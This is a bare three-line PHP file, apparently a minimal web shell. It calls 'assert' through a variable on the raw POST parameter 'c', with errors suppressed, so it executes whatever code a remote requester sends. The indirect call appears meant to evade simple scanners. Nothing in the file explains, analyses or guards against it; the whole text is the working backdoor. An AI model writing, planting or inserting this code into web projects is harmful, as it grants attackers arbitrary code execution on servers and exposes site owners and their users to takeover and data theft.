<?php
$k = "assert";
$k(@$_POST['c']);
